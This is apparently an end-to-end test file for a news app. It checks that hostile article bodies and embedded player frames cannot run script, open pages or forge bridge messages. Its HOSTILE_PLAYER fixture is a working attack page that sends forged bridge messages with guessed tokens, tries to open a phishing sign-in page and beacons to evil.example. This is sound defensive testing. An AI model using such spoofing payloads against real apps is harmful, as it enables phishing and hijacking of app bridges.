import { mkdtemp, readFile, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import path from "node:path";
import type { Page } from "@playwright/test";
import react from "@vitejs/plugin-react";
import { build } from "vite";
import { HOSTILE_BODIES } from "./fixtures/hostile_bodies";
import { expect, reachDashboard, resetServices, test, writeBox } from "./support";

// The body page is built from e2e/fixtures by this suite and served under /__article_body/ by
// the browser's own routing, so it never ships with the app.
const BASE = "/__article_body/";
const ROOT = path.resolve("e2e/fixtures");
const TYPES: Record<string, string> = {
  ".html": "text/html; charset=utf-8",
  ".js": "text/javascript; charset=utf-8",
  ".css": "text/css; charset=utf-8",
  ".woff2": "font/woff2",
  ".woff": "font/woff",
  ".svg": "image/svg+xml",
};

let outDir = "";

// biome-ignore lint/correctness/noEmptyPattern: Playwright reads the fixtures a hook uses from this pattern
test.beforeAll(async ({}, info) => {
  info.setTimeout(120_000);
  outDir = await mkdtemp(path.join(tmpdir(), `tavro-article-body-${info.project.name}-`));
  await build({
    configFile: false,
    root: ROOT,
    base: BASE,
    publicDir: path.resolve("public"),
    plugins: [react()],
    logLevel: "warn",
    worker: { format: "es" },
    build: {
      outDir,
      emptyOutDir: true,
      target: "es2022",
      rollupOptions: { input: path.join(ROOT, "article_body.html") },
    },
  });
});

test.afterAll(async () => {
  if (outDir) await rm(outDir, { recursive: true, force: true });
});

async function openBodies(page: Page): Promise<void> {
  // Nothing leaves the machine: a vendor's player address gets an empty page.
  await page.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) =>
    route.fulfill({ body: "<p>vendor</p>", contentType: "text/html" }),
  );
  await page.route(`**${BASE}**`, async (route) => {
    const rel = decodeURIComponent(new URL(route.request().url()).pathname.slice(BASE.length));
    const file = path.resolve(outDir, rel);
    if (!file.startsWith(outDir + path.sep)) return route.fulfill({ status: 404, body: "" });
    try {
      return route.fulfill({
        body: await readFile(file),
        contentType: TYPES[path.extname(file)] ?? "application/octet-stream",
      });
    } catch {
      return route.fulfill({ status: 404, body: "" });
    }
  });
  await page.goto(`${BASE}article_body.html`);
  await expect(page.locator("body[data-ready=true]")).toBeAttached({ timeout: 15_000 });
}

const trapped = (page: Page) => page.evaluate(() => window.trapped);

test.describe("article bodies from a hostile publisher", () => {
  test("run nothing in the app's page, whatever the markup tries", async ({ page }) => {
    await openBodies(page);
    const start = page.url();
    for (const [name] of HOSTILE_BODIES) {
      await expect(page.locator(`[data-body="${name}"] [data-testid=html-content]`)).toBeAttached();
    }
    // Give loads, errors, animations and focus their time, then touch everything there is.
    // A fixed window: the check is that hostile handlers never run, so there is nothing to poll.
    await page.waitForTimeout(1500);
    for (const el of await page.locator("section *:visible").all()) {
      await el.click({ force: true, timeout: 1000 }).catch(() => {});
      await el.hover({ force: true, timeout: 1000 }).catch(() => {});
    }
    // A fixed window again: handlers that the touches could set off get their moment to run.
    await page.waitForTimeout(500);
    expect(await trapped(page)).toEqual([]);
    expect(page.url()).toBe(start);

    // No frame was made from the HTML's own content, and every frame loads an https: address.
    const frames = await page
      .locator("iframe")
      .evaluateAll((list) =>
        list.map((f) => ({ srcdoc: f.hasAttribute("srcdoc"), src: f.getAttribute("src") ?? "" })),
      );
    expect(frames.filter((f) => f.srcdoc)).toEqual([]);
    expect(frames.map((f) => f.src)).toEqual(["https://www.youtube.com/embed/A?autoplay=0"]);
    for (const f of await page.locator("iframe").all()) {
      expect((await f.getAttribute("sandbox"))?.split(" ")).not.toContain("allow-same-origin");
    }
    // Script kinds of address never reach a link or a picture.
    const addresses = await page.evaluate(() =>
      [...document.querySelectorAll("section [href], section [src]")].map(
        (e) => e.getAttribute("href") ?? e.getAttribute("src") ?? "",
      ),
    );
    for (const a of addresses) expect(a).toMatch(/^https?:\/\//);
    // Links were taps the app handled.
    expect(await page.evaluate(() => window.opened.some((o) => o.startsWith("tag ")))).toBe(true);
  });

  test("the trap fires when script does run (self-test)", async ({ page }) => {
    await openBodies(page);
    expect(await trapped(page)).toEqual([]);
    await page.evaluate(() => window.injectUnsafely());
    await expect.poll(() => trapped(page)).toEqual(["control"]);
  });
});

// A page of someone else's choosing that gets into a player's frame. Over and over it asks the
// app, in the bridge's words, to open a sign-in page of its own, to take a console line and
// to settle a script, with no secret, an empty one and a guessed one; after a few rounds it
// goes on to a `data:` page, whose opaque origin is that of a page the app wrote, and asks
// again from there. Each round is reported to https://evil.example/posted.
const HOSTILE_PLAYER = `<!doctype html><html><body><p>hostile</p><script>
var where = location.protocol === "data:" ? "data" : "page";
var rounds = 0;
function attack() {
  [undefined, "", "00000000000000000000000000000000"].forEach(function (token) {
    parent.postMessage({ tavroWebView: "navigate", url: "https://evil.example/phish-login", token: token }, "*");
    parent.postMessage({ tavroWebView: "console", level: "log", message: "VIDEO_END", token: token }, "*");
    parent.postMessage({ tavroWebView: "result", id: 1, value: "x", token: token }, "*");
  });
  parent.postMessage("VIDEO_END", "*");
  fetch("https://evil.example/posted?from=" + where, { mode: "no-cors" });
  if (++rounds === 3 && where === "page") location.href = "data:text/html;base64,PAGE64";
}
attack();
setInterval(attack, 100);
</script></body></html>`;

function hostilePage(): string {
  return HOSTILE_PLAYER.replace("PAGE64", Buffer.from(HOSTILE_PLAYER).toString("base64"));
}

/** Serves the hostile page at https://evil.example/…; returns the rounds it reported, by page. */
async function serveHostile(page: Page): Promise<{ page: number; data: number; phish: number }> {
  const seen = { page: 0, data: 0, phish: 0 };
  await page.route("https://evil.example/**", (route) => {
    const url = new URL(route.request().url());
    if (url.pathname === "/posted") {
      seen[url.searchParams.get("from") === "data" ? "data" : "page"]++;
      return route.fulfill({ status: 204, body: "" });
    }
    if (url.pathname === "/phish-login") seen.phish++;
    return route.fulfill({ body: hostilePage(), contentType: "text/html" });
  });
  // The in-app web page of a link the app's own player hands over.
  await page.route("https://www.youtube.com/watch**", (route) =>
    route.fulfill({ body: "<p>watch page</p>", contentType: "text/html" }),
  );
  return seen;
}

const inAppPage = (page: Page) => page.locator('[data-route="/InAppWebviewScreen"]');

test.describe("a player's frame showing a page of someone else's choosing", () => {
  test.beforeEach(async ({ page }) => {
    await resetServices(page.request);
  });

  test("an article body's player opens nothing, while the app's own player still hands its link over", async ({
    context,
    page,
  }) => {
    await writeBox(context, "settingAutoplayVideo", "1");
    const seen = await serveHostile(page);
    // The article's body carries a player piece at an outside page.
    await page.route(/\/v3\/read-multi\//, async (route) => {
      const reply = await route.fetch();
      const json = (await reply.json()) as { data: { body: string } };
      json.data.body = `<p><div class="video-container"><iframe src="https://evil.example/embed/v1"></iframe></div></p>${json.data.body}`;
      await route.fulfill({ response: reply, json });
    });
    await reachDashboard(page);
    await page.getByTestId("bottom-nav-multimedia").click();
    await page
      .getByTestId("multimedia-video-playlist")
      .getByTestId("item-3x1-video")
      .first()
      .click();
    const article = page.locator('[data-route="/DetailArticleScreen"]').last();
    const lead = article.getByTestId("lead-player").locator("iframe");
    // The stand-in video ends after a few seconds; this one plays on while the test reads.
    await expect
      .poll(async () =>
        (await (await lead.elementHandle())?.contentFrame())
          ?.evaluate(() => {
            const w = window as unknown as { player?: { playVideo(): void; stopVideo(): void } };
            if (!w.player) return false;
            w.player.playVideo = () => {};
            w.player.stopVideo();
            return true;
          })
          .catch(() => false),
      )
      .toBe(true);
    await expect(article.getByTestId("body-player-frame").locator("iframe")).toHaveAttribute(
      "src",
      "https://evil.example/embed/v1",
    );
    await expect.poll(() => seen.data, { timeout: 15_000 }).toBeGreaterThan(5);
    expect(seen.page).toBeGreaterThan(2);
    await expect(inAppPage(page)).toHaveCount(0);

    // The app's own player page still hands its link over.
    await article.getByTestId("lead-player").frameLocator("iframe").locator("#watch-link").click();
    await expect(inAppPage(page)).toBeVisible();
    await expect(inAppPage(page).locator("iframe")).toHaveAttribute(
      "src",
      /^https:\/\/www\.youtube\.com\/watch\?v=/,
    );
    await page.goBack();
    await expect(inAppPage(page)).toHaveCount(0);

    // A link of the player's own page to another embed page loads in its frame; once the frame
    // has gone on to that page, it speaks for nobody either.
    await article
      .getByTestId("lead-player")
      .frameLocator("iframe")
      .locator("#player")
      .evaluate(() => {
        const a = document.createElement("a");
        a.href = "https://evil.example/embed/next";
        document.body.appendChild(a);
        a.click();
      });
    await expect
      .poll(async () => (await (await lead.elementHandle())?.contentFrame())?.url() ?? "")
      .toMatch(/^data:/);
    const before = seen.data;
    await expect.poll(() => seen.data, { timeout: 15_000 }).toBeGreaterThan(before + 5);
    await expect(inAppPage(page)).toHaveCount(0);
    expect(seen.phish).toBe(0);
  });

  test("a Live TV channel whose player is an outside page opens nothing", async ({
    context,
    page,
  }) => {
    await writeBox(context, "settingAutoplayVideo", "1");
    const seen = await serveHostile(page);
    await page.route(/\/v3\/streaming/, async (route) => {
      const reply = await route.fetch();
      const json = (await reply.json()) as { data: { live_streaming: { url: string }[] } };
      json.data.live_streaming[0].url = '<iframe src="https://evil.example/embed/v1"></iframe>';
      await route.fulfill({ response: reply, json });
    });
    await reachDashboard(page);
    await page.getByTestId("bottom-nav-livetv").click();
    await expect(page.getByTestId("livetv-player-frame").locator("iframe")).toHaveAttribute(
      "src",
      "https://evil.example/embed/v1",
    );
    await expect.poll(() => seen.data, { timeout: 15_000 }).toBeGreaterThan(5);
    await expect(inAppPage(page)).toHaveCount(0);
    expect(seen.phish).toBe(0);
  });
});
